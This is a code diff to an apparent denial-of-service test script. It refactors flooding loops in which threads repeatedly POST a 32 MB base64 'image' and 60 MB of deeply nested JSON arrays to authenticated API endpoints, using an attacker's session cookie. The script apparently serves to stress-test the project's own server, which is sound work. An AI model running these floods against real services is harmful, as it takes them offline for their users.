@@ -116,6 +116,19 @@ def repeated(element, size, open_=b"[", close=b"]"):
     return open_ + b",".join([element] * count) + close
 
 
+def post_in_loops(a, tally, clients, target, body):
+    """`clients` threads post `body` to `target` with the attacker's cookie until time is up."""
+    more = until(a.seconds)
+
+    def run(_):
+        while more():
+            status, _ = simple(a.port, "POST", target, body, a.cookie)
+            tally.add("sent")
+            tally.add(f"status_{status}")
+
+    in_threads(clients, run)
+
+
 # ---- the attacks -------------------------------------------------------------------------------
 
 
@@ -148,30 +161,14 @@ def uploads(a, tally):
 
     body = json.dumps({"data": base64.b64encode(os.urandom(32 << 20)).decode(),
                        "mimetype": "image/png", "extension": "png"}).encode()
-    more = until(a.seconds)
-
-    def run(_):
-        while more():
-            status, _ = simple(a.port, "POST", "/api/v1/auth/image", body, a.cookie)
-            tally.add("sent")
-            tally.add(f"status_{status}")
-
-    in_threads(16, run)
+    post_in_loops(a, tally, 16, "/api/v1/auth/image", body)
 
 
 def nested(a, tally):
     """60 MB of arrays nested to the reader's depth limit, which take long to parse."""
     one = b"[" * 9000 + b"]" * 9000
     body = b"[" + b",".join([one] * ((60 << 20) // (len(one) + 1))) + b"]"
-    more = until(a.seconds)
-
-    def run(_):
-        while more():
-            status, _ = simple(a.port, "POST", "/api/v1/auth/message", body, a.cookie)
-            tally.add("sent")
-            tally.add(f"status_{status}")
-
-    in_threads(4, run)
+    post_in_loops(a, tally, 4, "/api/v1/auth/message", body)
 
 
 def declared(a, tally):
